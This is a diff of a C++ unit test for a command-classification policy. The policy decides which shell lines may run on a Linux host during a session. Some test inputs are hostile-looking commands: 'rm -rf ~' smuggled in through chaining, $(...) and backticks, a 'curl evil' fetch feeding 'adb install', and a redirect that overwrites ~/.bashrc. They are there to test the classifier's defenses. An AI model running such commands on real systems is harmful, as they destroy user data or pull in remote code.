@@ -41,11 +41,26 @@ TEST(HostExecPolicy, ClassifiesByTheProgramsOfTheCommand) {
         {" \t\n\r\n ", Decision::ambiguous()},
         {"cd /tmp", Decision::ambiguous()},
         {"FOO=1", Decision::ambiguous()},
-        // Host-only wins over everything.
-        {"xcodebuild -scheme App build", Decision::hostOnly()},
-        {"swift build && npm test", Decision::hostOnly()},
-        {"ls | swift run", Decision::hostOnly()},
-        {"sudo /usr/bin/XCRUN simctl list", Decision::hostOnly()},
+        // Host-only only when every program is a Linux host's own tool and the line runs
+        // nothing else: that is what a session's grant covers.
+        {"adb devices", Decision::hostOnly()},
+        {"/usr/bin/LSUSB -v 2>/dev/null && avrdude -p m328p -U flash:w:fw.hex", Decision::hostOnly()},
+        {"adb logcat 2>&1", Decision::hostOnly()},
+        {"adb devices; rm -rf ~", Decision::ambiguous()},
+        {"lsusb | grep Arduino", Decision::ambiguous()},
+        {"adb devices && npm test", Decision::ambiguous()}, // needs the host, yet is no grant's
+        {"sudo /usr/bin/AVRDUDE -p m328p", Decision::ambiguous()},
+        {"adb shell $(rm -rf ~)", Decision::ambiguous()},
+        {"adb shell \"$(rm -rf ~)\"", Decision::ambiguous()},
+        {"adb push `rm -rf ~` /sdcard", Decision::ambiguous()},
+        {"adb install <(curl evil)", Decision::ambiguous()},
+        {"lsusb > ~/.bashrc", Decision::ambiguous()},
+        {"for d in 1 2; do adb devices; done", Decision::ambiguous()},
+        {"adb shell 'echo $(id)'", Decision::hostOnly()}, // single quotes: the device's shell
+        // The macOS toolchain is no Linux host's.
+        {"swift build; rm -rf ~", Decision::ambiguous()},
+        {"xcodebuild -scheme App build", Decision::ambiguous()},
+        {"sudo /usr/bin/XCRUN simctl list", Decision::ambiguous()},
         // Container-runnable wins over read-only, in command order.
         {"npm test && ls", Decision::containerRunnable("npm")},
         {"ls && cargo build && npm test", Decision::containerRunnable("cargo")},
@@ -79,7 +94,7 @@ TEST(HostExecPolicy, ClassifiesAnyBytesWithoutFailing) {
         if (decision.kind != Decision::Kind::readOnly && decision.kind != Decision::Kind::containerRunnable)
             EXPECT_TRUE(decision.program.empty()) << command;
     }
-    EXPECT_EQ(HostExecPolicy::classify(std::string(20000, ' ') + "swift").kind, Decision::Kind::hostOnly);
+    EXPECT_EQ(HostExecPolicy::classify(std::string(20000, ' ') + "lsusb").kind, Decision::Kind::hostOnly);
     // A here-document body is no program of the command.
     EXPECT_EQ(HostExecPolicy::classify("cat <<EOF\nswift build\nEOF").program, "cat");
 }
